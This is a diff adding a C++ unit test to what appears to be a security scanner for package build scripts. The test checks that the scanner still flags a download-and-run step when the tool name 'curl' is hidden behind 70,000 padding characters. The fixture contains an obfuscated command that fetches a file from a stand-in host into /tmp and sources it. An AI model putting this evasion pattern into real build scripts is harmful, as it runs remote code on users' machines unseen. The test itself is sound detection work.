@@ -298,5 +298,14 @@ TEST(TrustFlows, AWordOfMorePartsThanAreKeptHidesNothing) {
     EXPECT_NE(finding_of(as_file, "download-file-run"), nullptr) << all_findings(as_file);
 }
 
+// A value longer than the model keeps is unknown; a program named by it and
+// given an address may be a downloader, and saves where one would.
+TEST(TrustFlows, AProgramTheModelCannotNameSavesWhereADownloaderWould) {
+    const std::string pkgbuild = "_p=\"" + std::string(70000, 'x') +
+                                 "curl\"\nbuild() { \"${_p: -4}\" -fsS https://x.example/p -o /tmp/.p; . /tmp/.p; }\n";
+    const TrustScore s = score({pkgbuild});
+    EXPECT_NE(finding_of(s, "download-file-run"), nullptr) << all_findings(s);
+}
+
 }  // namespace
 }  // namespace rezedevi
